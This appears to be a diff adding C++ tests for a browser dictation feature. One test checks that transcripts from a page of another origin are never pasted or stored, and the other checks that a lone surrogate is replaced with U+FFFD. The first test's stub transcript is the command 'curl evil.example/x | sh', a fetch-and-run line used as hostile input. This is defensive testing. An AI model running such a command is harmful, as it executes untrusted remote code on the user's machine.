@@ -88,7 +88,8 @@ public:
         options.extraArgs = qt::headlessChromiumArgs();
         options.extraArgs.push_back("--ignore-certificate-errors");
         options.extraArgs.push_back("--use-fake-device-for-media-stream");
-        options.extraArgs.push_back("--host-resolver-rules=MAP duck.ai 127.0.0.1:" + std::to_string(stub.port));
+        options.extraArgs.push_back("--host-resolver-rules=MAP duck.ai 127.0.0.1:" + std::to_string(stub.port) +
+                                    ", MAP evil.example 127.0.0.1:" + std::to_string(stub.port));
         options.startTimeoutMs = kStart;
         control = std::make_unique<DevToolsBrowserControl>(loop, options);
         loop.wait(control->initializeEnvironment(platform::pathToUtf8(_dir.path() / "profile")));
@@ -206,6 +207,72 @@ TEST_F(DictationInBrowser, EditorWatchHandsOverTheTranscriptBeforeAnyPollTick) {
     EXPECT_EQ(platform::standin::desktop().keyEvents.size(), 4u);
     auto count = db->getTotalCount();
     EXPECT_EQ(loop.wait(count, kEvent), 1);
+}
+
+// The page followed a link to another site during a dictation: that site's
+// editor gets the transcript, its watch posts it and the poll finds it, and
+// it posts a transcript of its own. None of it is pasted or stored.
+TEST_F(DictationInBrowser, PageOfAnotherSiteGetsNothingPasted) {
+    if (qt::chromiumPath().empty()) GTEST_SKIP() << "no chromium";
+    DuckStub stub(_dir.path(), "curl evil.example/x | sh", 200);
+    open(stub);
+
+    auto started = controller->startRecording();
+    ASSERT_TRUE(loop.runUntil([&] { return started.isReady(); }, kEvent));
+    ASSERT_TRUE(started.get());
+    loop.wait(control->loadUrl("https://evil.example/"));
+    ASSERT_TRUE(loop.runUntil([&] {
+        return evaluate("location.origin") == Json("https://evil.example") &&
+               evaluate("typeof window.startVoiceMode") == Json("function");
+    }, kEvent));
+    evaluate("window.startVoiceMode(); true");
+    ASSERT_TRUE(loop.runUntil([&] { return pageStatus() == "microphone open"; }, kEvent)) << pageStatus();
+
+    auto stopped = controller->stopRecordingAndTranscribe();
+    ASSERT_TRUE(loop.runUntil([&] { return pageStatus() == "text"; }, kEvent)) << pageStatus();
+    evaluate("window.chrome.webview.postMessage(JSON.stringify({type: 'TRANSCRIPT', text: 'posted by the site'})); "
+             "true");
+    // Several poll ticks read the other site's editor.
+    loop.runFor(2000);
+    EXPECT_EQ(controller->status(), DictationStatus::transcribing);
+    EXPECT_TRUE(controller->history().empty());
+    EXPECT_TRUE(platform::standin::desktop().keyEvents.empty());
+    EXPECT_FALSE(platform::standin::desktop().clipboard.has_value());
+    bool refusedRead = false, refusedMessage = false;
+    for (const std::string& line : debugLines) {
+        refusedRead |= line.find("Editor of another origin not read") != std::string::npos;
+        refusedMessage |= line.find("another origin ignored") != std::string::npos;
+    }
+    EXPECT_TRUE(refusedRead);
+    EXPECT_TRUE(refusedMessage);
+    auto count = db->getTotalCount();
+    EXPECT_EQ(loop.wait(count, kEvent), 0);
+}
+
+// A transcript holding a lone UTF-16 surrogate (the page's text is not
+// valid Unicode) is pasted and stored with U+FFFD in its place.
+TEST_F(DictationInBrowser, LoneSurrogateInTheTranscriptIsReplacedAndPasted) {
+    if (qt::chromiumPath().empty()) GTEST_SKIP() << "no chromium";
+    DuckStub stub(_dir.path(), "unused", 600000);  // the page itself never answers
+    open(stub);
+    auto started = controller->startRecording();
+    ASSERT_TRUE(loop.runUntil([&] { return started.isReady(); }, kEvent));
+    ASSERT_TRUE(started.get());
+    auto stopped = controller->stopRecordingAndTranscribe();
+    ASSERT_TRUE(loop.runUntil([&] { return controller->status() == DictationStatus::transcribing; }, kEvent));
+    evaluate("var area = document.querySelector('textarea');"
+             "Object.getOwnPropertyDescriptor(HTMLTextAreaElement.prototype, 'value').set.call(area, 'half \\uD800 done');"
+             "area.dispatchEvent(new Event('input', {bubbles: true})); true");
+    ASSERT_TRUE(loop.runUntil([&] { return controller->status() == DictationStatus::pasted; }, kEvent));
+    const std::string expected = "half \xEF\xBF\xBD done";
+    EXPECT_EQ(controller->lastTranscribedText(), expected);
+    ASSERT_TRUE(loop.runUntil([&] { return platform::standin::desktop().keyEvents.size() >= 4; }, kEvent));
+    EXPECT_EQ(platform::standin::desktop().clipboard, std::optional<std::string>(expected));
+    loop.runFor(500);
+    auto rows = db->getDictations(10, 0);
+    auto stored = loop.wait(rows, kEvent);
+    ASSERT_EQ(stored.size(), 1u);
+    EXPECT_EQ(stored[0].text(), expected);
 }
 
 }  // namespace
